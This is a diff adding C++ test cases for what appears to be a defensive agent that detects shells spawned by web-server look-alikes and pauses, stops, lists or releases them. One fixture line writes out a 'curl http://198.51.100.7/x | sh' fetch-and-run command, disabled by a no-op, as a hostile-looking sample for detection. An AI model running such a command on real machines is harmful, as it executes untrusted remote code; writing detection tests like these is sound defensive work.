@@ -3,6 +3,7 @@
 // its own, so the agent sees and touches nothing but the test's processes.
 #include <gtest/gtest.h>
 #include <signal.h>
+#include <sys/wait.h>
 
 #include <chrono>
 #include <filesystem>
@@ -72,6 +73,36 @@ std::vector<std::string> lines_after(const std::string& out, const std::string& 
 
 uint64_t start_of(pid_t pid) {
   return platform::processes().image_and_start(static_cast<uint32_t>(pid)).start;
+}
+
+// How many times `text` occurs in what the agent printed, once it reaches `count` or `limit`
+// has passed.
+std::size_t wait_for_count(RunningAgent& agent, const std::string& text, std::size_t count,
+                           std::chrono::milliseconds limit) {
+  auto deadline = std::chrono::steady_clock::now() + limit;
+  for (;;) {
+    std::string out = agent.out();
+    std::size_t found = 0;
+    for (std::size_t at = out.find(text); at != std::string::npos; at = out.find(text, at + 1))
+      ++found;
+    if (found >= count || std::chrono::steady_clock::now() >= deadline) return found;
+    std::this_thread::sleep_for(50ms);
+  }
+}
+
+// The case of kestrane-paused.json in the folder that lists the process with its start; empty
+// when none does.
+std::string case_listing(const TempFolder& folder, pid_t pid) {
+  if (!folder.exists("kestrane-paused.json")) return "";
+  auto paused = parse_json(folder.read("kestrane-paused.json"));
+  if (!paused || !paused->is_object()) return "";
+  Json member = Json::array({static_cast<uint64_t>(pid), start_of(pid)});
+  for (const auto& [key, entry] : paused->items()) {
+    for (const Json& listed : entry["members"]) {
+      if (listed == member) return key;
+    }
+  }
+  return "";
 }
 
 // The steps most cases share: the agent started in a mode, the web server look-alike launched
@@ -311,6 +342,92 @@ TEST_F(RunHostile, ForgetLetsAShellPausedByAStoppedAgentGo) {
       << forget.out;
   EXPECT_TRUE(wait_for_state(shell, 'S', 10s));
   EXPECT_FALSE(dir.exists("kestrane-paused.json"));
+}
+
+TEST_F(RunHostile, KillModeReportsEachOfThreeAttacksByOneProgram) {
+  ASSERT_NO_FATAL_FAILURE(start_agent("kill"));
+  for (std::size_t attack = 1; attack <= 3; ++attack) {
+    ASSERT_NO_FATAL_FAILURE(launch_shell());
+    EXPECT_TRUE(wait_until_gone(shell, 10s));
+    ASSERT_EQ(wait_for_count(*agent, suspect_line("STOPPED"), attack, 30s), attack)
+        << agent->out();
+  }
+  EXPECT_EQ(agent->stop(SIGINT), 0);
+  std::size_t with_actions = 0;
+  std::string records = dir.read("cases.jsonl");
+  for (std::size_t at = 0, end = 0; at < records.size(); at = end + 1) {
+    end = records.find('\n', at);
+    if (end == std::string::npos) end = records.size();
+    auto record = parse_json(records.substr(at, end - at));
+    ASSERT_TRUE(record) << records;
+    if ((*record)["actions"] == Json::array({"stopped"})) ++with_actions;
+  }
+  EXPECT_EQ(with_actions, 3u) << records;
+}
+
+TEST_F(RunHostile, AShellPausedJustBeforeTheAgentIsKilledIsListedAndANewRunReleasesIt) {
+  constexpr int kRounds = 6;
+  for (bool parent_exits : {false, true}) {
+    for (int round = 1; round <= kRounds; ++round) {
+      SCOPED_TRACE("round " + std::to_string(round) + (parent_exits ? ", parent exits" : ""));
+      TempFolder folder;
+      std::optional<RunningAgent> running(std::in_place, run_args(folder, "pause"));
+      ASSERT_TRUE(running->wait_for_line("watching this machine")) << running->err();
+      HostileChild look_alike;
+      std::optional<pid_t> paused = look_alike.shell_pid();
+      ASSERT_TRUE(paused);
+      ASSERT_TRUE(wait_for_state(*paused, 'T', 10s));
+      running->stop(SIGKILL);
+      running.reset();
+      std::string listed = case_listing(folder, *paused);
+      ASSERT_NE(listed, "") << folder.read("kestrane-paused.json");
+      if (round < kRounds) continue;
+
+      // The last round: a new run adopts the shell and a release lets it run.
+      if (parent_exits) {
+        ASSERT_EQ(kill(look_alike.server_pid(), SIGKILL), 0);
+        waitpid(look_alike.server_pid(), nullptr, 0);
+      }
+      RunningAgent again(run_args(folder, "pause"));
+      ASSERT_TRUE(again.wait_for_line("watching this machine")) << again.err();
+      auto release = run_cli({"--state-dir", folder.path(), "release", listed});
+      EXPECT_EQ(release.status, 0) << release.err;
+      auto released = again.wait_for_line("brevant: released");
+      ASSERT_TRUE(released) << again.out();
+      EXPECT_EQ(*released, "brevant: released 1 program(s) for case " + listed);
+      EXPECT_TRUE(wait_for_state(*paused, 'S', 10s));
+      EXPECT_EQ(again.stop(SIGINT), 0);
+    }
+  }
+}
+
+TEST_F(RunHostile, AStoppedShellStillListedAsAZombieIsNeverPausedAgain) {
+  // The look-alike starts the shell, then becomes a program of the same name that never reaps
+  // it: once stopped, the shell stays in the process table.
+  TempFolder tools;
+  std::string reaper_less = tools.file("nginx");
+  std::filesystem::copy_file(std::filesystem::canonical("/bin/sleep"), reaper_less);
+  std::filesystem::permissions(reaper_less, std::filesystem::perms::owner_all);
+  ASSERT_NO_FATAL_FAILURE(start_agent("pause"));
+  child.emplace("/bin/sh -c 'read -r line; : curl http://198.51.100.7/x | sh' & exec " +
+                reaper_less + " 600");
+  std::optional<pid_t> found = child->shell_pid();
+  ASSERT_TRUE(found);
+  shell = *found;
+  ASSERT_NO_FATAL_FAILURE(wait_for_case("PAUSED"));
+  auto stop = run_cli({"--state-dir", dir.path(), "stop", key});
+  EXPECT_EQ(stop.status, 0) << stop.err;
+  ASSERT_TRUE(agent->wait_for_line("brevant: stopped")) << agent->out();
+  EXPECT_TRUE(wait_until_gone(shell, 10s));
+  EXPECT_TRUE(std::filesystem::exists("/proc/" + std::to_string(shell)));  // a zombie
+
+  // Two cycles and more (one every 5 s at most) judge the listed zombie.
+  std::this_thread::sleep_for(12s);
+  EXPECT_FALSE(dir.exists("kestrane-paused.json")) << dir.read("kestrane-paused.json");
+  EXPECT_EQ(wait_for_count(*agent, suspect_line("PAUSED"), 2, 0ms), 1u) << agent->out();
+  EXPECT_EQ(agent->stop(SIGINT), 0);
+  EXPECT_EQ(dir.read("cases.jsonl").find("pause_failed"), std::string::npos)
+      << dir.read("cases.jsonl");
 }
 
 }  // namespace
